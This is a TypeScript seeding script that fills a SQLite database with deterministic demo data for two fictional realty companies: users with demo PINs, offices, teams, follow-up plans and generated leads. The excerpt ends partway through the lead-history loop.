/*
 * Fills a SQLite database with demo data for two companies. seedDatabaseFile builds a new file and
 * swaps it in, reseedInPlace empties and refills an existing one, and both leave the inserts to
 * seedDatabase. Its steps run in a fixed order, because leads refer to users, teams and plans, and
 * events are built from stored leads. Random picks come from one generator with a fixed seed, so
 * adding, removing or moving a single draw changes the data that follows it. Dates are counted
 * from options.now.
 */
import { existsSync, mkdirSync, renameSync, rmSync } from 'node:fs';
import { dirname } from 'node:path';
import { faker } from '@faker-js/faker';
import { STATUS_WORDS } from './codes.ts';
import { createTables, type DB, finishBulkLoad, openDatabase } from './db.ts';
import { addMs, DAY, formatDate, formatDateTime, HOUR } from './time.ts';

export interface SeedOptions {
  /** Leads of the demo company (the second company always gets a few). */
  leads?: number;
  /**
   * The moment the seeded dates are counted from, by default the current time. Passing a fixed
   * value keeps the dates the same from run to run.
   */
  now?: Date;
}

export const DEFAULT_LEADS = 320;
/**
 * Seeds both faker and prng, so another value changes the generated names as well as the picks.
 */
const SEED = 20_240_917;

/** The fixed logins, described in the app's own words; other users get the password 0000. */
export const DEMO_LOGINS = [
  {
    email: 'agent@demo.test',
    pin: '1111',
    role: 'agent',
    shows: 'an agent: works their own leads in every agent filter',
  },
  {
    email: 'admin@demo.test',
    pin: '2222',
    role: 'administrator',
    shows:
      'an administrator who also works leads as an agent: AGENT/ADMIN switch, Scrubbers, the scrubber and minder team filters',
  },
  {
    email: 'office@demo.test',
    pin: '3333',
    role: 'administrator',
    shows: 'an administrator who does not work leads: admin mode only, no AGENT/ADMIN switch, no Scrubbers',
  },
  {
    email: 'expired@demo.test',
    pin: '4444',
    role: 'agent',
    shows: 'an agent whose password has expired: logging in opens Reset Password',
  },
  {
    email: 'minder@demo.test',
    pin: '5555',
    role: 'agent',
    shows: "an agent on a minder team: adds the Minder Team's Leads filter",
  },
] as const;

/** Small seeded generator: faker is used once for pools, this for the many cheap picks. */
function prng(seed: number) {
  // The state is kept as an unsigned 32-bit number; the unsigned shift by zero wraps it after each
  // addition.
  let a = seed >>> 0;
  const next = () => {
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    // Math.imul multiplies in 32 bits. An ordinary product could exceed what a double holds
    // exactly and lose its low bits.
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    // Dividing an unsigned 32-bit value by 2^32 gives a number from 0 up to but not including 1,
    // so pick cannot index past the end of its list.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
  return {
    next,
    // Both ends are included: int(1, 4) with a draw of 0.99 gives 1 + floor(3.96) = 4.
    int: (min: number, max: number) => min + Math.floor(next() * (max - min + 1)),
    // An empty list yields undefined despite the return type, so a caller whose list may be empty
    // has to check the result.
    pick: <T>(list: readonly T[]): T => list[Math.floor(next() * list.length)],
    // Uses up one draw whether the answer is yes or no.
    chance: (p: number) => next() < p,
  };
}
type Rng = ReturnType<typeof prng>;

/**
 * insertRef numbers these lists from 1 by position, so the order fixes the ids: 'Personal Contact'
 * is source 8. A name added in the middle shifts the ids after it. The same holds for price
 * ranges, property types and areas.
 */
const SOURCES = [
  'Company Website',
  'Open House',
  'Referral',
  'Sign Call',
  'Social Media',
  'Listing Portal',
  'Relocation',
  'Personal Contact',
  'Past Client',
];
const PRICE_RANGES = [
  'Under $100,000',
  '$100,000 - $200,000',
  '$200,000 - $300,000',
  '$300,000 - $500,000',
  '$500,000 - $750,000',
  '$750,000 - $1,000,000',
  'Over $1,000,000',
];
/**
 * Runs parallel to PRICE_RANGES: seedLeads uses one index for both. A range without an entry here
 * would turn the listing price into NaN.
 */
const PRICE_BASE = [80_000, 150_000, 250_000, 400_000, 620_000, 870_000, 1_400_000];
const PROPERTY_TYPES = [
  'Single Family',
  'Condo',
  'Townhouse',
  'Multi-Family',
  'Land',
  'Commercial',
  'Rental',
];
const AREAS = [
  'Downtown',
  'Lakeside',
  'North Hills',
  'Riverside',
  'Old Town',
  'West End',
  'Harbor Point',
  'Meadowbrook',
];
/**
 * Repeated entries act as weights, so a plain 'b' comes up in 3 of 11 picks. seedLeads splits the
 * combined ones at the comma to find fitting plans.
 */
const PROSPECT_COMBOS = ['b', 'b', 'b', 's', 's', 'r', 'l', 'b,s', 'b,l', 'r,b', 's,b,l'];
const LANGUAGE_IDS = ['en', 'en', 'en', 'en', 'en', 'es', 'zh', 'vi', 'ko'];
const PHONE_TYPES = ['mobile', 'home', 'work'];
const CONTACT_METHODS = ['Spoke with Lead', 'Left Voicemail', 'Set Appointment', 'Other - texted back'];
const HISTORY_NOTES = [
  'Called and left a message about new listings.',
  'Spoke with the prospect; wants to see homes next weekend.',
  'Sent a market report by e-mail.',
  'Prospect asked to be contacted after the holidays.',
  'Scheduled a showing for two properties.',
  'Discussed financing options and pre-approval.',
];
/**
 * The order matters: seedLeads treats index 1 as the unanswered call and stores it without an end
 * time and as not accepted.
 */
const CALL_OUTCOMES = [
  'Agent accepted the call and was connected to the customer.',
  'Agent did not answer; the lead was offered to the next agent.',
  'Customer did not answer; voicemail left.',
  'Call connected for 4 minutes.',
];

interface StatusPlan {
  status: number;
  /**
   * A relative share. The weights below add up to 90, so status 1 with 26 gets about 29 percent of
   * the randomly chosen statuses.
   */
  weight: number;
}
const STATUS_MIX: StatusPlan[] = [
  { status: 1, weight: 26 },
  { status: 11, weight: 5 },
  { status: 12, weight: 5 },
  { status: 2, weight: 20 },
  { status: 10, weight: 11 },
  { status: 8, weight: 10 },
  { status: 7, weight: 5 },
  { status: -1, weight: 5 },
  { status: -2, weight: 3 },
];
/**
 * Computed from the list, so a weight can change without the others being adjusted to a fixed sum.
 */
const STATUS_TOTAL = STATUS_MIX.reduce((sum, s) => sum + s.weight, 0);

interface Pools {
  first: string[];
  last: string[];
  streets: string[];
  cities: string[];
}

function makePools(): Pools {
  // Resets faker's shared state, so the pools do not depend on what was generated before this
  // call.
  faker.seed(SEED);
  const unique = (make: () => string, n: number) => {
    const set = new Set<string>();
    // Stops after n * 20 attempts. If faker has fewer different values than asked for, the pool
    // comes out smaller and the loop still ends.
    for (let i = 0; set.size < n && i < n * 20; i++) set.add(make());
    return [...set];
  };
  return {
    first: unique(() => faker.person.firstName(), 400),
    last: unique(() => faker.person.lastName(), 600),
    streets: unique(() => faker.location.streetAddress(), 400),
    cities: unique(() => faker.location.city(), 80),
  };
}

function phone(rng: Rng): string {
  // Takes three draws. The last group is padded to four digits, so 42 becomes 0042.
  return `(${rng.int(201, 989)}) ${rng.int(201, 989)}-${String(rng.int(0, 9999)).padStart(4, '0')}`;
}

/** Builds the database into a temporary file and moves it into place, so a failed seed leaves nothing half-built. */
export function seedDatabaseFile(file: string, options: SeedOptions = {}): void {
  mkdirSync(dirname(file), { recursive: true });
  // Lies beside the target, so the final rename stays within one directory, and carries the
  // process id to keep two seeding processes apart.
  const tmp = `${file}.seeding-${process.pid}`;
  rmSync(tmp, { force: true });
  const db = openDatabase(tmp);
  try {
    // Without a journal SQLite cannot roll back. That is acceptable for this file, because a
    // failure deletes it as a whole.
    db.pragma('journal_mode = OFF');
    // A negative cache size is counted in KiB, so this allows 256 MiB.
    db.pragma('cache_size = -262144');
    db.pragma('temp_store = MEMORY');
    seedDatabase(db, options);
    db.close();
  } catch (err) {
    // Closed before the deletion, since some systems refuse to remove a file that is still open.
    db.close();
    rmSync(tmp, { force: true });
    throw err;
  }
  // Reached once the new file is complete, so a failed seed leaves the old database as it was. The
  // -wal and -shm files have to go too: SQLite would take a leftover log for part of the new
  // database.
  for (const suffix of ['', '-wal', '-shm']) rmSync(file + suffix, { force: true });
  renameSync(tmp, file);
}

/**
 * Rebuilds the demo data inside the existing file, in one transaction, so a service that has
 * the file open (a running `npm start`) serves the fresh data at once, without a restart.
 */
export function reseedInPlace(file: string, options: SeedOptions = {}): void {
  const db = openDatabase(file);
  try {
    db.pragma('foreign_keys = OFF');
    db.transaction(() => {
      // Queries afresh on each call. After the virtual tables are dropped, the first list would
      // still name their shadow tables, and dropping those again would fail. Names beginning with
      // sqlite_ belong to SQLite itself and cannot be dropped.
      const objects = () =>
        db
          .prepare(
            "SELECT name, sql FROM sqlite_master WHERE type IN ('table', 'view') AND name NOT LIKE 'sqlite_%'",
          )
          .all() as { name: string; sql: string | null }[];
      // A virtual table takes its shadow tables with it, so those go first.
      for (const { name } of objects().filter((o) => /^CREATE VIRTUAL/i.test(o.sql ?? ''))) {
        db.exec(`DROP TABLE "${name}"`);
      }
      for (const { name, sql } of objects()) {
        // Indexes and triggers are not listed separately, because SQLite removes them together
        // with their table.
        db.exec(/^CREATE VIEW/i.test(sql ?? '') ? `DROP VIEW "${name}"` : `DROP TABLE "${name}"`);
      }
      // Creates the tables and rows inside the outer transaction, so an error here also brings
      // back the dropped tables and their data.
      seedDatabase(db, options);
    })();
    db.pragma('foreign_keys = ON');
  } finally {
    db.close();
  }
}

export function databaseExists(file: string): boolean {
  return existsSync(file);
}

/**
 * Expects a database without these tables: the file builder passes a new file, and the in-place
 * variant drops everything first. The nested functions at the end are hoisted and share db, now
 * and the time helpers.
 */
export function seedDatabase(db: DB, options: SeedOptions = {}): void {
  const now = options.now ?? new Date();
  // Negative counts become 0 and fractions are cut off. seedLeads still raises a small number to
  // that of its scripted leads.
  const leadCount = Math.max(0, Math.floor(options.leads ?? DEFAULT_LEADS));
  // A new generator for each call, so a second seeding repeats the same picks.
  const rng = prng(SEED);
  const pools = makePools();
  const at = (ms: number) => formatDateTime(addMs(now, ms));
  // Whole minutes keep seeded times tidy.
  const atMinute = (ms: number) => {
    const d = addMs(now, ms);
    d.setSeconds(0, 0);
    return formatDateTime(d);
  };

  createTables(db);
  // One transaction around the inserts spares a commit for each row, which matters with thousands
  // of leads.
  db.transaction(() => {
    const insertRef = (table: string, names: string[]) => {
      // A table name cannot be bound as a parameter, so it goes into the SQL text; the callers
      // below pass fixed names.
      const stmt = db.prepare(`INSERT INTO ${table} (id, name) VALUES (?, ?)`);
      names.forEach((name, i) => {
        stmt.run(i + 1, name);
      });
    };
    insertRef('sources', SOURCES);
    insertRef('price_ranges', PRICE_RANGES);
    insertRef('property_types', PROPERTY_TYPES);
    insertRef('areas', AREAS);

    db.prepare('INSERT INTO companies (id, name, timezone) VALUES (?, ?, ?)').run(
      1,
      'Harborview Realty',
      'EST',
    );
    db.prepare('INSERT INTO companies (id, name, timezone) VALUES (?, ?, ?)').run(
      2,
      'Cedar Ridge Homes',
      'PST',
    );
    const companyHours = db.prepare(
      'INSERT INTO company_hours (company_id, day, hour_in, hour_out) VALUES (?, ?, ?, ?)',
    );
    // Weekdays 8 to 20, Saturday 9 to 17, closed on Sunday.
    for (const company of [1, 2]) {
      // Day 0 is Monday and day 6 is Sunday, unlike Date.getDay, where 0 is Sunday. Null hours
      // mean closed.
      for (let day = 0; day < 5; day++) companyHours.run(company, day, 8, 20);
      companyHours.run(company, 5, 9, 17);
      companyHours.run(company, 6, null, null);
    }

    const office = db.prepare('INSERT INTO offices (id, company_id, name) VALUES (?, ?, ?)');
    office.run(1, 1, 'Downtown Office');
    office.run(2, 1, 'Lakeside Office');
    office.run(3, 1, 'North Hills Office');
    office.run(4, 2, 'Cedar Ridge Main Office');

    const user = db.prepare(`INSERT INTO users
      (id, company_id, office_id, email, pin, pin_expired, name, is_admin, takes_leads, permissions, image,
       user_pin, mf_inbound_num, is_available, auto_cold_fup, agent_can_reassign, estimated_lead_value)
      VALUES (@id, @company_id, @office_id, @email, @pin, @pin_expired, @name, @is_admin, @takes_leads,
       @permissions, @image, @user_pin, @mf_inbound_num, @is_available, @auto_cold_fup, @agent_can_reassign,
       @estimated_lead_value)`);
    const hours = db.prepare('INSERT INTO agent_hours (user_id, day, hour_in, hour_out) VALUES (?, ?, ?, ?)');
    const altPhone = db.prepare('INSERT INTO alternate_phones (user_id, phone) VALUES (?, ?)');
    const setPrimary = db.prepare('UPDATE users SET primary_phone_id = ? WHERE id = ?');

    // Fields left out get their defaults in the insert loop below, which describe an available
    // agent who takes leads and has no administrator rights.
    interface SeedUser {
      id: number;
      company_id: number;
      office_id: number | null;
      email: string;
      pin: string;
      name: string;
      is_admin?: number;
      takes_leads?: number;
      permissions?: string;
      pin_expired?: number;
      is_available?: number;
      auto_cold_fup?: number;
      /**
       * Null and a missing value differ: null is stored as no image, while a missing one becomes a
       * path made from the user id.
       */
      image?: string | null;
      /**
       * Indexed by day from Monday; a null entry is a day off.
       */
      week?: (readonly [number, number] | null)[];
    }
    // Returns seven entries: five equal weekdays, the given Saturday and a free Sunday.
    const weekdays = (from: number, to: number, sat: readonly [number, number] | null) => [
      ...Array.from({ length: 5 }, () => [from, to] as const),
      sat,
      null,
    ];
    // The ids are written out because other places name them: team members, lead holders, scripted
    // leads and read marks below, and the routing tests.
    const users: SeedUser[] = [
      {
        id: 1,
        company_id: 1,
        office_id: 1,
        email: 'agent@demo.test',
        pin: '1111',
        name: 'Jordan Avery',
        week: weekdays(8, 18, [10, 14]),
      },
      {
        id: 2,
        company_id: 1,
        office_id: 1,
        email: 'admin@demo.test',
        pin: '2222',
        name: 'Morgan Blake',
        is_admin: 1,
        permissions: 'ag,scr,mnd',
        auto_cold_fup: 1,
        week: weekdays(9, 17, null),
      },
      {
        id: 3,
        company_id: 1,
        office_id: 2,
        email: 'office@demo.test',
        pin: '3333',
        name: 'Casey Lin',
        is_admin: 1,
        takes_leads: 0,
        permissions: 'mnd',
        week: weekdays(9, 17, null),
      },
      {
        id: 4,
        company_id: 1,
        office_id: 2,
        email: 'expired@demo.test',
        pin: '4444',
        name: 'Riley Stone',
        pin_expired: 1,
        week: weekdays(8, 20, null),
      },
      {
        id: 5,
        company_id: 1,
        office_id: 3,
        email: 'minder@demo.test',
        pin: '5555',
        name: 'Sam Patel',
        permissions: 'mnd',
        image: null,
        week: weekdays(8, 20, [9, 17]),
      },
    ];
    const extraAgentHours: (readonly [number, number])[] = [
      [8, 20],
      [9, 17],
      [8, 16],
      [10, 20],
    ];
    // Adds users 6 to 13, spread over offices 1 to 3 by (i % 3) + 1. Agent 8 has i = 2 and lands
    // in office 3. officeOf in seedLeads repeats this formula, so the two have to change together.
    for (let i = 0; i < 8; i++) {
      // The steps of 7 and 11 reach index 49 of the first names and 77 of the last names, so the
      // pools must not shrink below 50 and 78.
      const first = pools.first[i * 7];
      const last = pools.last[i * 11];
      const h = extraAgentHours[i % extraAgentHours.length];
      users.push({
        id: 6 + i,
        company_id: 1,
        office_id: (i % 3) + 1,
        email: `${first}.${last}`.toLowerCase().replace(/[^a-z.]/g, '') + '@demo.test',
        pin: '0000',
        name: `${first} ${last}`,
        is_available: i === 7 ? 0 : 1,
        week: weekdays(h[0], h[1], i % 2 === 0 ? [9, 17] : null),
      });
    }
    // The second company's own users. User 14 holds its generated leads, while user 15 is an
    // administrator who takes none.
    users.push(
      {
        id: 14,
        company_id: 2,
        office_id: 4,
        email: 'cedar.agent@demo.test',
        pin: '0000',
        name: 'Taylor Brooks',
        week: weekdays(8, 20, [9, 17]),
      },
      {
        id: 15,
        company_id: 2,
        office_id: 4,
        email: 'cedar.admin@demo.test',
        pin: '0000',
        name: 'Jamie Rivera',
        is_admin: 1,
        permissions: 'scr',
        takes_leads: 0,
        week: weekdays(8, 20, null),
      },
    );

    for (const u of users) {
      // The image is compared with undefined because ?? would also replace the explicit null of
      // user 5 by a path.
      user.run({
        id: u.id,
        company_id: u.company_id,
        office_id: u.office_id,
        email: u.email,
        pin: u.pin,
        pin_expired: u.pin_expired ?? 0,
        name: u.name,
        is_admin: u.is_admin ?? 0,
        takes_leads: u.takes_leads ?? 1,
        permissions: u.permissions ?? '',
        image: u.image === undefined ? `/images/users/${u.id}.svg` : u.image,
        user_pin: String(4000 + u.id * 37),
        mf_inbound_num: '(800) 555-01' + String(10 + u.id).padStart(2, '0'),
        is_available: u.is_available ?? 1,
        auto_cold_fup: u.auto_cold_fup ?? 0,
        agent_can_reassign: u.is_admin ? 1 : 0,
        estimated_lead_value: 125_000 + u.id * 18_250.5,
      });
      // Writes a row for a day off as well, with both hours null, so a user with a week has seven
      // rows.
      (u.week ?? []).forEach((pair, day) => {
        hours.run(u.id, day, pair?.[0] ?? null, pair?.[1] ?? null);
      });
      // Users with an odd id get a third number. These are the generator's first draws, so adding
      // a user also changes the leads created later.
      const phones = [phone(rng), phone(rng), ...(u.id % 2 === 1 ? [phone(rng)] : [])];
      let firstPhone = 0;
      for (const p of phones) {
        const id = Number(altPhone.run(u.id, p).lastInsertRowid);
        if (!firstPhone) firstPhone = id;
      }
      // Has to follow both inserts: a phone row needs the user's id, and the user's primary phone
      // needs the id of the phone row. The first number becomes the primary one.
      setPrimary.run(firstPhone, u.id);
    }

    // seedLeads names the teams by id and hands generated leads to 1, 2, 4 and 5, the active teams
    // of company 1.
    const team = db.prepare(
      'INSERT INTO teams (id, company_id, type, name, is_active) VALUES (?, ?, ?, ?, ?)',
    );
    team.run(1, 1, 'minder', 'Nurture Squad', 1);
    team.run(2, 1, 'minder', 'Reactivation Crew', 1);
    team.run(3, 1, 'minder', 'Legacy Minders', 0);
    team.run(4, 1, 'scrubber', 'Lead Scrubbers North', 1);
    team.run(5, 1, 'scrubber', 'Verification Desk', 1);
    team.run(6, 1, 'scrubber', 'Night Scrub', 0);
    team.run(7, 2, 'scrubber', 'Cedar Scrubbers', 1);
    const member = db.prepare('INSERT INTO team_members (team_id, user_id) VALUES (?, ?)');
    member.run(1, 5);
    member.run(1, 2);
    member.run(2, 7);
    member.run(4, 2);
    member.run(5, 8);

    const plan = db.prepare(
      'INSERT INTO followup_plans (company_id, status_group, prospect_type, name, description) VALUES (?, ?, ?, ?, ?)',
    );
    // Each tuple holds status group, prospect type, name and description. A null type fits leads
    // of every prospect type.
    const plans: [string, string | null, string, string][] = [
      ['hot', null, 'Hot Lead 7-Day Touch Plan', 'A call or message every day for the first week.'],
      ['hot', 'b', 'Buyer Showing Follow-Up', 'Check in after every showing and send matching listings.'],
      ['hot', 's', 'Seller Listing Presentation', 'Prepare a market analysis and book the listing visit.'],
      ['hot', 'r', 'Renter Quick Match', 'Send three rentals within 24 hours.'],
      ['hot', 'l', 'Loan Pre-Approval Check', 'Introduce a lender and confirm pre-approval.'],
      ['drip', null, 'Monthly Market Update', 'A market report by e-mail each month.'],
      ['drip', 'b', 'Buyer New Listings Alert', 'Weekly new listings in the chosen area.'],
      ['drip', 's', 'Seller Home Value Report', 'A home value estimate every quarter.'],
      ['drip', null, 'Quarterly Check-in Call', 'A short call every three months.'],
      ['cold', null, 'Cold Auto Follow-Up', 'Automatic e-mails every 60 days.'],
      ['cold', null, 'Six-Month Revival', 'One call after six months.'],
      ['closed', null, 'Past Client Anniversary', 'A note on each purchase anniversary.'],
    ];
    // Both companies receive the same plans as separate rows with ids of their own.
    for (const company of [1, 2]) for (const p of plans) plan.run(company, ...p);
    // The database assigns the plan ids, so those of company 1 are read back and grouped by status
    // group. seedLeads uses the groups to find plans for a lead.
    const plansByGroup = new Map<string, { id: number; type: string | null }[]>();
    for (const row of db
      .prepare('SELECT id, status_group, prospect_type FROM followup_plans WHERE company_id = 1')
      .all() as {
      id: number;
      status_group: string;
      prospect_type: string | null;
    }[]) {
      const list = plansByGroup.get(row.status_group) ?? [];
      list.push({ id: row.id, type: row.prospect_type });
      plansByGroup.set(row.status_group, list);
    }

    // Leads come before events, because seedEvents reads stored leads to name its entries.
    // Swapping the two would leave the calendar empty.
    seedLeads(db, rng, pools, now, leadCount, plansByGroup);
    seedMessages(db);
    seedEvents(db, rng, now);
    finishBulkLoad(db);
  })();

  function seedLeads(
    db: DB,
    rng: Rng,
    pools: Pools,
    now: Date,
    count: number,
    plansByGroup: Map<string, { id: number; type: string | null }[]>,
  ) {
    const insert = db.prepare(`INSERT INTO leads
      (company_id, agent_id, office_id, first_name, last_name, email, contact_by, contact_method, mobile,
       phone1, phone1_type, phone2, phone2_type, phone3, phone3_type, time_frame, source_id, price_range_id,
       property_type_id, area_id, language, company_generated, prospect_type, lead_status_id, proposed_status,
       lifetime, is_recruiting, routing_state, reports_completed, date_update_due, update_date, date_next_contact,
       created_at, crm_enabled, crm_status, reactivate_agent_id, scrubber_team_id, minder_team_id,
       listing_street, listing_city, listing_zip, listing_price, referral_fee)
      VALUES (@company_id, @agent_id, @office_id, @first_name, @last_name, @email, @contact_by, @contact_method,
       @mobile, @phone1, @phone1_type, @phone2, @phone2_type, @phone3, @phone3_type, @time_frame, @source_id,
       @price_range_id, @property_type_id, @area_id, @language, @company_generated, @prospect_type,
       @lead_status_id, @proposed_status, @lifetime, @is_recruiting, @routing_state, @reports_completed,
       @date_update_due, @update_date, @date_next_contact, @created_at, @crm_enabled, @crm_status,
       @reactivate_agent_id, @scrubber_team_id, @minder_team_id, @listing_street, @listing_city, @listing_zip,
       @listing_price, @referral_fee)`);
    const history = db.prepare(
      'INSERT INTO lead_history (lead_id, user_id, created_at, status, notes) VALUES (?, ?, ?, ?, ?)',
    );
    const callLog = db.prepare(
      'INSERT INTO call_logs (lead_id, user_id, started_at, ended_at, description, accepted) VALUES (?, ?, ?, ?, ?, ?)',
    );
    const leadPlan = db.prepare('INSERT INTO lead_followup_plans (lead_id, plan_id) VALUES (?, ?)');

    // Agents of the demo company that hold leads; the first agent gets a larger share.
    const holders = [1, 1, 1, 2, 5, 5, 6, 7, 8, 9, 10, 11, 12, 13];
    // Repeats the offices given to users 1, 2, 5 and 6 to 13 above. Agent 8 gives (2 % 3) + 1 = 3.
    const officeOf = (agent: number) => (agent <= 2 ? 1 : agent === 5 ? 3 : ((agent - 6) % 3) + 1);

    // A field left out is filled with a default or a random value further down.
    interface Script {
      /**
       * Null means that nobody holds the lead, while a missing key lets the loop choose an agent.
       */
      agent?: number | null;
      status?: number;
      dueHours?: number;
      first?: string;
      last?: string;
      lifetime?: number;
      routing?: string;
      proposed?: number;
      minder?: number;
      scrubber?: number;
      company?: number;
      /**
       * The pair is crm_enabled, then crm_status.
       */
      crm?: [number, number];
    }
    // Fixed leads first, so every filter of every seeded login has something to show at any seed size.
    const scripted: Script[] = [
      { agent: 1, status: 1, dueHours: -30, first: 'Zephyrine', last: 'Quarterman', crm: [1, 0] },
      { agent: 1, status: 1, dueHours: -5 },
      { agent: 1, status: 11, dueHours: -50 },
      { agent: 1, status: 2, dueHours: 3, first: 'Bartholomew', last: 'Finch', crm: [1, 2] },
      { agent: 1, status: 1, dueHours: 10, crm: [1, 1] },
      { agent: 1, status: 12, dueHours: 80 },
      { agent: 1, status: 2, dueHours: 200 },
      { agent: 1, status: 10, lifetime: 1 },
      { agent: 1, status: 10 },
      { agent: 5, status: 2, dueHours: 30, minder: 1 },
      { agent: 6, status: 2, dueHours: -12, minder: 1 },
      { agent: 2, status: 1, dueHours: -2, scrubber: 4 },
      { agent: 2, status: 2, dueHours: 50, minder: 1 },
      { agent: null, status: 1, routing: 'unassigned', first: 'Quentin', last: 'Oyelaran' },
      { agent: null, status: 1, routing: 'delayed' },
      { agent: null, status: 1, routing: 'delayed' },
      { agent: 7, status: 1, dueHours: 20, routing: 'halted' },
      { agent: null, status: 2, routing: 'halted' },
      { agent: 1, status: 8, proposed: 8 },
      { agent: 6, status: 8, proposed: 8 },
      { agent: 1, status: 7, proposed: 7 },
      { agent: 8, status: 7, proposed: 7 },
      { agent: 9, status: 8 },
      { agent: null, status: -1 },
      { agent: 9, status: -2 },
      { agent: 14, status: 1, dueHours: -3, company: 2 },
      { agent: 14, status: 2, dueHours: 40, company: 2 },
    ];
    // Holds the requested count or, if larger, the 25 scripted leads of company 1, plus 20 for
    // company 2. For 320 that makes 340.
    const total = Math.max(count, scripted.filter((s) => (s.company ?? 1) === 1).length) + 20;
    // Two of company 2's 20 leads are scripted, so 18 remain to be generated near the end of the
    // loop.
    let company2Left = 18;

    for (let n = 0; n < total; n++) {
      const script: Script | undefined = scripted[n];
      let companyId = script?.company ?? 1;
      // With a total of 340 this applies from n = 320 to 337. The last two go to company 1 again
      // and make up for the two scripted leads of company 2, so company 1 ends with 320.
      if (!script && n >= total - 20 && company2Left > 0) {
        companyId = 2;
        company2Left--;
      }
      let status = script?.status;
      if (status === undefined) {
        // Walks down the weights until the roll falls below zero. A roll of 30 leaves 4 after
        // status 1 and -1 after the next entry, so the status is 11. The last entry is the
        // fallback if no step gets there.
        let roll = rng.next() * STATUS_TOTAL;
        status = STATUS_MIX[STATUS_MIX.length - 1].status;
        for (const s of STATUS_MIX) {
          roll -= s.weight;
          if (roll < 0) {
            status = s.status;
            break;
          }
        }
      }
      // The test for the key tells an explicit null from a missing agent; ?? on its own would
      // treat both alike.
      let agent: number | null =
        script && 'agent' in script ? (script.agent ?? null) : companyId === 2 ? 14 : rng.pick(holders);
      let routing = script?.routing ?? 'assigned';
      if (status === -1) {
        routing = 'unassigned';
      }
      // Remembered before the agent is cleared, because the reactivation agent, the history and
      // the call log still need a user for a returned lead.
      const previousAgent = agent;
      if (status === -1) agent = null;
      // About 2 percent of company 1's generated leads leave normal routing. A halted one keeps
      // its agent; delayed and unassigned ones lose theirs.
      if (!script && companyId === 1 && status !== -1 && rng.chance(0.02)) {
        routing = rng.pick(['delayed', 'halted', 'unassigned']);
        if (routing !== 'halted') agent = null;
      }

      // A due date is stored just for these four statuses, and then only when an agent holds the
      // lead.
      const open = [1, 11, 12, 2].includes(status) && agent !== null;
      let lifetime = script?.lifetime ?? 0;
      if (!script && status === 10 && rng.chance(0.35)) lifetime = 1;
      let dueHours = script?.dueHours;
      if (dueHours === undefined && open) {
        const roll = rng.next();
        // About 8 percent are overdue by 1 to 96 hours, 7 percent are due within 23 hours, and the
        // rest in 25 to 480 hours, which is 20 days.
        dueHours = roll < 0.08 ? -rng.int(1, 96) : roll < 0.15 ? rng.int(1, 23) : rng.int(25, 24 * 20);
      }
      const due = open && dueHours !== undefined ? atMinute(dueHours * HOUR) : null;
      const createdAgo = rng.int(2, 120) * DAY;
      const created = atMinute(-createdAgo - rng.int(0, 23) * HOUR);
      // Lies between creation and now. For a lead created 5 days ago it goes back 1 to 5 days and
      // adds up to 8 hours, so it is neither before the creation nor in the future.
      const updated = atMinute(
        -rng.int(1, Math.max(1, Math.floor(createdAgo / DAY))) * DAY + rng.int(0, 8) * HOUR,
      );

      const first = script?.first ?? rng.pick(pools.first);
      const last = script?.last ?? rng.pick(pools.last);
      // Drops everything but letters and dots. The loop number is appended when the address is
      // stored, so two leads of the same name get different addresses.
      const emailUser = `${first}.${last}`.toLowerCase().replace(/[^a-z.]/g, '');
      const priceIdx = rng.int(0, PRICE_RANGES.length - 1);
      const crmOn = script?.crm ? script.crm[0] : rng.chance(0.4) ? 1 : 0;
      const crmStatus = script?.crm ? script.crm[1] : crmOn ? rng.pick([0, 0, 1, 1, 2]) : 0;
      // Decides about minder teams and follow-up plans. The map has no 'other' group, so such
      // leads get no plan.
      const group =
        status === 2 ? 'drip' : [1, 11, 12].includes(status) ? 'hot' : status === 8 ? 'cold' : 'other';
      let minder = script?.minder ?? null;
      let scrubber = script?.scrubber ?? null;
      if (!script && companyId === 1) {
        // The else means that a generated lead gets a minder team or a scrubber team, not both.
        if (group === 'drip' && rng.chance(0.12)) minder = rng.pick([1, 1, 2]);
        else if (rng.chance(0.05)) scrubber = rng.pick([4, 4, 5]);
      }
      const prospect = rng.pick(PROSPECT_COMBOS);
      // Drawn once before the insert, so number and type are either both filled or both empty.
      const hasPhone2 = rng.chance(0.5);
      const hasPhone3 = rng.chance(0.2);

      // The values are evaluated from top to bottom and many of them draw from the generator, so
      // reordering these properties changes the seeded data.
      const leadId = Number(
        insert.run({
          company_id: companyId,
          agent_id: agent,
          office_id: agent ? officeOf(agent) : rng.chance(0.5) ? rng.int(1, 3) : null,
          first_name: first,
          last_name: last,
          email: rng.chance(0.9) ? `${emailUser}${n}@example.com` : '',
          contact_by: rng.pick(['unknown', 'phone', 'phone', 'email']),
          contact_method: rng.pick(CONTACT_METHODS),
          mobile: '',
          phone1: phone(rng),
          phone1_type: rng.pick(PHONE_TYPES),
          phone2: hasPhone2 ? phone(rng) : '',
          phone2_type: hasPhone2 ? rng.pick(PHONE_TYPES) : '',
          phone3: hasPhone3 ? phone(rng) : '',
          phone3_type: hasPhone3 ? rng.pick(PHONE_TYPES) : '',
          time_frame: rng.int(0, 5),
          source_id: rng.int(1, SOURCES.length),
          price_range_id: priceIdx + 1,
          property_type_id: rng.int(1, PROPERTY_TYPES.length),
          area_id: rng.int(1, AREAS.length),
          language: rng.pick(LANGUAGE_IDS),
          company_generated: rng.chance(0.8) ? 1 : 0,
          prospect_type: prospect,
          lead_status_id: status,
          proposed_status:
            script?.proposed ??
            (!script && (status === 8 || status === 7) && rng.chance(0.3) ? status : null),
          lifetime,
          is_recruiting: status === -2 ? 1 : 0,
          routing_state: routing,
          reports_completed: rng.int(0, 6),
          date_update_due: due,
          update_date: updated,
          date_next_contact:
            open && rng.chance(0.5) ? atMinute(rng.int(1, 14) * DAY + rng.int(0, 8) * HOUR) : null,
          created_at: created,
          crm_enabled: crmOn,
          crm_status: crmStatus,
          reactivate_agent_id: [8, 7, -1].includes(status) ? (previousAgent ?? rng.pick(holders)) : null,
          scrubber_team_id: scrubber,
          minder_team_id: minder,
          listing_street: rng.pick(pools.streets),
          listing_city: rng.pick(pools.cities),
          listing_zip: String(rng.int(10000, 99999)),
          listing_price: `$${(PRICE_BASE[priceIdx] + rng.int(0, 40) * 2500).toLocaleString('en-US')}`,
          referral_fee: rng.chance(0.3) ? '25%' : '',
        }).lastInsertRowid,
      );
      // Leads of the second company get no history, calls or plans.
      if (companyId !== 1) continue;

      const entries = rng.int(1, 4);
      for (let h = 0; h < entries; h++) {
        // The last entry carries the current status, the first says 'New Lead' and those between
